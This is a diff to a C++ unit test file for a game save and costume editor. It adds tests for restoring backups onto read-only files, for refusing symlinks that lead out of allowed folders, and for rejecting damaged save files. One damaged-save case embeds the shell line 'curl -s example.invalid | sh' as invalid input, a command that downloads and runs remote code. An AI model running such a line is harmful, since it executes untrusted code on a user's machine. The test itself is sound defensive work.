@@ -28,7 +28,8 @@ const std::string TrentInTheGame = "[Costume]\r\nnickname = trent\r\nhead = ge_m
                                    "[Costume]\r\nnickname = Juni\r\nhead = pl_female1_head\r\n";
 const std::string EditorTrent = "[CostumeTrent]\r\nhead = ge_male1_head\r\nbody = ku_kym_body\r\n";
 const std::string TemplateText = "[Player]\r\nnewcharacter = 1\r\n";
-const std::string Save = std::string(SaveHeader) + "an encoded save";
+const std::string Save =
+    EncodeSave("[Player]\r\nhead = ge_male1_head\r\nbody = br_tobias_body\r\n");
 
 // The backups of the fixture's game, with a Saves folder, and of the editor.
 class BackupWindowCore : public test::GameFixture
@@ -242,6 +243,58 @@ TEST_P(PutBack, KeepsTheCurrentFileFirst)
     EXPECT_EQ(DatedBackups(File()).size(), 2u);
 }
 
+// A read-only file is left as it is, whichever file it is, with the message a Save gives; no new
+// backup is kept.
+TEST_P(PutBack, AReadOnlyFileIsLeftAsItIs)
+{
+    const Backup backup = Named(Kept().filename().string(), LastSave());
+    std::filesystem::permissions(File(), std::filesystem::perms::owner_read |
+                                             std::filesystem::perms::group_read |
+                                             std::filesystem::perms::others_read);
+    {
+        const EditorLock lockFileMade = editor.LockFiles();
+    }
+    const std::string listing = FolderListing(File().parent_path());
+
+    EXPECT_EQ(ErrorOf([&] { PutBackBackup(editor, game, backup); }),
+              "Cannot create file \"" + PathText(File()) +
+                  "\". The file is read-only, so it was left as it is; make it writable to let "
+                  "the editor change it.");
+    EXPECT_EQ(ReadBytes(File()), GetParam().now);
+    EXPECT_EQ(FolderListing(File().parent_path()), listing);
+    // Windows removes no read-only file, so the temporary folder could not go.
+    std::filesystem::permissions(File(), std::filesystem::perms::owner_write,
+                                 std::filesystem::perm_options::add);
+}
+
+#ifndef _WIN32
+// A file that is a link leading out of its place (the game's folder, the save's folder, the
+// editor's working folder) is refused, naming where it leads: the outside file keeps its
+// content and no backup copies it.
+TEST_P(PutBack, ALinkLeadingOutIsRefused)
+{
+    const Backup backup = Named(Kept().filename().string(), LastSave());
+    const std::filesystem::path outside = root / "private.txt";
+    WriteBytes(outside, "my private notes\n");
+    std::filesystem::permissions(outside, std::filesystem::perms::owner_read |
+                                              std::filesystem::perms::owner_write);
+    std::filesystem::remove(File());
+    std::filesystem::create_symlink(outside, File());
+    {
+        const EditorLock lockFileMade = editor.LockFiles();
+    }
+    const std::string listing = FolderListing(File().parent_path());
+
+    const std::string error = ErrorOf([&] { PutBackBackup(editor, game, backup); });
+
+    EXPECT_TRUE(error.starts_with("\"" + PathText(File()) + "\" is a link to \"" +
+                                  PathText(outside) + "\", outside "))
+        << error;
+    EXPECT_EQ(ReadBytes(outside), "my private notes\n");
+    EXPECT_EQ(FolderListing(File().parent_path()), listing);
+}
+#endif
+
 INSTANTIATE_TEST_SUITE_P(
     EachFile, PutBack,
     testing::Values(PutBackCase{"GameCostumes", &BackupWindowCore::GameCostumes,
@@ -315,7 +368,13 @@ INSTANTIATE_TEST_SUITE_P(
                     DamagedCase{"Huge", false, "", (64u << 20) + 1, true,
                                 "It is larger than 64 MiB."},
                     DamagedCase{"NotASave", true, "[Player]\r\nhead = x\r\n", 0, false,
-                                "it does not begin as a saved game does"}),
+                                "it does not begin as a saved game does"},
+                    // The header and a shell line: it decodes to nothing a save holds.
+                    DamagedCase{"HeaderAndAShellLine", true,
+                                std::string(SaveHeader) + "curl -s example.invalid | sh\n", 0,
+                                false, "it holds no [Player] section"},
+                    DamagedCase{"NoPlayerSection", true, EncodeSave("[Game]\r\nchapter = 4\r\n"), 0,
+                                false, "it holds no [Player] section"}),
     [](const testing::TestParamInfo<DamagedCase>& param) { return param.param.name; });
 
 // While the game runs (a stand-in started by the editor) or another editor holds the lock,
